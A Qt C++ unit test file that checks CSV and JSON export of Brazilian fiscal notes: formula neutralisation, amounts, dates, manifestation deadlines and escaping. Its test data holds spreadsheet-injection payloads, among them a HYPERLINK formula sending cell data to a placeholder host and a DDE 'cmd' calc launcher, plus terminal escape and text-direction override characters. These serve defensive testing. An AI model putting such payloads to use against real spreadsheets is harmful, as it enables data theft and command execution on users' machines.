// The notes list as CSV: a text a note brought never becomes a spreadsheet formula; what the program
// writes itself (money, dates) is left as it is; the situation and the days left to manifest come last.
// The same note as a JSON line for scripts.

#include "browsing/notecsv.h"
#include "browsing/notejson.h"

#include <QJsonDocument>
#include <QJsonObject>
#include <QTest>

using namespace kesta;
using namespace kesta::browsing;

namespace {

// The fields of one CSV line (RFC 4180 quoting, ';' between fields, CRLF at the end).
QStringList fieldsOf(const QString &line)
{
    QStringList fields;
    QString field;
    bool quoted = false;
    for (qsizetype i = 0; i < line.size(); ++i) {
        const QChar c = line.at(i);
        if (quoted) {
            if (c == QLatin1Char('"') && i + 1 < line.size() && line.at(i + 1) == QLatin1Char('"'))
                field += line.at(++i);
            else if (c == QLatin1Char('"'))
                quoted = false;
            else
                field += c;
        } else if (c == QLatin1Char('"')) {
            quoted = true;
        } else if (c == QLatin1Char(';')) {
            fields << field;
            field.clear();
        } else if (line.mid(i) != QLatin1String("\r\n")) {
            field += c;
        } else {
            break;
        }
    }
    fields << field;
    return fields;
}

} // namespace

class TestNoteCsv : public QObject
{
    Q_OBJECT

private slots:
    void formulaStartsAreText_data()
    {
        QTest::addColumn<QString>("name");
        QTest::addColumn<QString>("cell"); // read back
        QTest::newRow("formula") << "=HYPERLINK(\"http://exemplo.invalid/?d=\"&A1;\"Abrir\")"
                                 << "'=HYPERLINK(\"http://exemplo.invalid/?d=\"&A1;\"Abrir\")";
        QTest::newRow("plus") << "+55 11 5555-0000"
                              << "'+55 11 5555-0000";
        QTest::newRow("minus") << "-2+3+cmd|' /C calc'!A0"
                               << "'-2+3+cmd|' /C calc'!A0";
        QTest::newRow("at") << "@SOMA(1;2)"
                            << "'@SOMA(1;2)";
        QTest::newRow("tab") << "\t=1+1"
                             << "'\t=1+1";
        QTest::newRow("carriage return") << "\r=1+1"
                                         << "'\r=1+1";
        QTest::newRow("plain name") << "FORNECEDOR = LTDA - ME"
                                    << "FORNECEDOR = LTDA - ME";
        QTest::newRow("quote already") << "'ASPAS'"
                                       << "'ASPAS'";
        QTest::newRow("empty") << ""
                               << "";
    }
    void formulaStartsAreText()
    {
        QFETCH(QString, name);
        QFETCH(QString, cell);
        NoteRow r;
        r.chave = QStringLiteral("35230511222333000181550010000012341000012345");
        r.nrNota = QStringLiteral("1234");
        r.razaoSocial = name;
        r.nomeCliente = name;
        const QStringList f = fieldsOf(notesCsvLine(r));
        QCOMPARE(f.size(), 16);
        QCOMPARE(f.at(2), cell);
        QCOMPARE(f.at(4), cell);
        QCOMPARE(f.at(13), r.chave);
    }

    // Money and dates are the program's own: a negative value keeps its sign, dates their form.
    void numbersAndDatesUnchanged()
    {
        NoteRow r;
        r.valorNull = false;
        r.valorCents = -123456;
        r.emissao = NoteRow::stampOf(QDateTime(QDate(2023, 5, 2), QTime(8, 30)));
        r.entrega = NoteRow::dayOf(QDate(2023, 5, 3));
        r.lote = 7;
        r.loteNull = false;
        const QStringList f = fieldsOf(notesCsvLine(r));
        QCOMPARE(f.at(5), QStringLiteral("02/05/2023 08:30"));
        QCOMPARE(f.at(6), QStringLiteral("-1234,56"));
        QCOMPARE(f.at(7), QStringLiteral("03/05/2023"));
        QCOMPARE(f.at(12), QStringLiteral("7"));
    }

    // The last two columns: the situation in words, the days left for the manifestation due (none for a
    // cancelled note, a concluded one or one past 180 days). The earlier columns stay where they were.
    void situationAndDaysLeft_data()
    {
        QTest::addColumn<QString>("situacao");
        QTest::addColumn<int>("tipoManifestacao");
        QTest::addColumn<int>("daysSinceEmission");
        QTest::addColumn<QString>("situationCell");
        QTest::addColumn<QString>("daysCell");
        QTest::newRow("authorised, Ciência due") << "1" << -1 << 3 << "Autorizada" << "7";
        QTest::newRow("last day of Ciência") << "1" << -1 << 10 << "Autorizada" << "0";
        QTest::newRow("Ciência missed: conclusive due") << "1" << -1 << 11 << "Autorizada" << "169";
        QTest::newRow("after Ciência") << "1" << 1 << 3 << "Autorizada" << "177";
        QTest::newRow("concluded") << "1" << 2 << 3 << "Autorizada" << "";
        QTest::newRow("past 180 days") << "1" << -1 << 181 << "Autorizada" << "";
        QTest::newRow("cancelled") << "3" << -1 << 3 << "Cancelada" << "";
        QTest::newRow("imported XML") << "" << -1 << 3 << "Autorizada" << "7";
    }
    void situationAndDaysLeft()
    {
        QFETCH(QString, situacao);
        QFETCH(int, tipoManifestacao);
        QFETCH(int, daysSinceEmission);
        const QDate today(2024, 6, 20);
        NoteRow r;
        r.chave = QStringLiteral("35230511222333000181550010000012341000012345");
        r.situacao = situacao;
        r.tipoManifestacao = qint16(tipoManifestacao);
        r.emissao = NoteRow::stampOf(QDateTime(today.addDays(-daysSinceEmission), QTime(9, 0)));
        const QStringList header = fieldsOf(notesCsvHeader());
        QCOMPARE(header.mid(13), (QStringList{QStringLiteral("Chave"), QStringLiteral("Situação"), QStringLiteral("Dias p/ Manifestar")}));
        const QStringList f = fieldsOf(notesCsvLine(r, today));
        QCOMPARE(f.size(), header.size());
        QCOMPARE(f.at(13), r.chave);
        QTEST(f.at(14), "situationCell");
        QTEST(f.at(15), "daysCell");

        const QJsonObject o = QJsonDocument::fromJson(noteJson(r, today).toUtf8()).object();
        QTEST(o.value(QStringLiteral("situacao")).toString(), "situationCell");
        QFETCH(QString, daysCell);
        if (daysCell.isEmpty())
            QVERIFY(o.value(QStringLiteral("diasParaManifestar")).isNull() && o.value(QStringLiteral("manifestarAte")).isNull());
        else
            QCOMPARE(o.value(QStringLiteral("diasParaManifestar")).toInt(), daysCell.toInt());
    }

    // One JSON object on one line: amounts as exact decimal strings, ISO 8601 dates, null for what the note
    // lacks; a name with line breaks, quotes and terminal controls reads back unchanged, none of them raw.
    void jsonLine()
    {
        NoteRow r;
        r.chave = QStringLiteral("35230511222333000181550010000012341000012345");
        r.nrNota = QStringLiteral("000001234");
        r.razaoSocial = QStringLiteral("FORNECEDOR \"A\"\nLINHA\\ \u202eMOC.EXE \u001b[2J \u009b1m ção");
        r.cpfcnpj2 = QStringLiteral("11222333000181");
        r.valorNull = false;
        r.valorCents = 9007199254740993; // beyond a double's exact integers
        r.emissao = NoteRow::stampOf(QDateTime(QDate(2023, 5, 2), QTime(8, 30, 15)));
        r.entrega = NoteRow::dayOf(QDate(2023, 5, 3));
        // What the database holds for "no date" (the import writes it for the reception of a note).
        r.recebimento = NoteRow::stampOf(QDateTime(QDate(1899, 12, 30), QTime(0, 0)));
        r.tipoManifestacao = 1;
        r.xml = true;
        const QString line = noteJson(r, QDate(2023, 5, 4));
        QVERIFY(!line.contains(QLatin1Char('\n')));
        for (const char16_t raw : {u'\u202e', u'\u001b', u'\u009b'})
            QVERIFY(!line.contains(QChar(raw)));
        QJsonParseError error;
        const QJsonObject o = QJsonDocument::fromJson(line.toUtf8(), &error).object();
        QVERIFY2(error.error == QJsonParseError::NoError, qPrintable(error.errorString() + QLatin1Char(' ') + line));
        QCOMPARE(o.value(QStringLiteral("emitente")).toString(), r.razaoSocial);
        QCOMPARE(o.value(QStringLiteral("valor")).toString(), QStringLiteral("90071992547409.93"));
        QCOMPARE(o.value(QStringLiteral("emissao")).toString(), QStringLiteral("2023-05-02T08:30:15"));
        QCOMPARE(o.value(QStringLiteral("entrega")).toString(), QStringLiteral("2023-05-03"));
        QVERIFY(o.value(QStringLiteral("contabilizacao")).isNull());
        QVERIFY(o.value(QStringLiteral("recebimento")).isNull());
        QVERIFY(o.value(QStringLiteral("lote")).isNull());
        QVERIFY(o.value(QStringLiteral("destinatarioCpfCnpj")).isNull());
        QCOMPARE(o.value(QStringLiteral("xml")).toBool(), true);
        QCOMPARE(o.value(QStringLiteral("tipoManifestacao")).toInt(), 1);
        QCOMPARE(o.value(QStringLiteral("manifestacaoDevida")).toString(), QStringLiteral("conclusiva"));
        QCOMPARE(o.value(QStringLiteral("manifestarAte")).toString(), QStringLiteral("2023-10-29"));
        QCOMPARE(situacaoText(QStringLiteral("2")), QStringLiteral("Denegada"));
        QCOMPARE(jsonAmount(-5), QStringLiteral("\"-0.05\""));
        QCOMPARE(jsonAmount(std::numeric_limits<qint64>::min()), QStringLiteral("\"-92233720368547758.08\""));
    }
};

QTEST_GUILESS_MAIN(TestNoteCsv)
#include "tst_notecsv.moc"
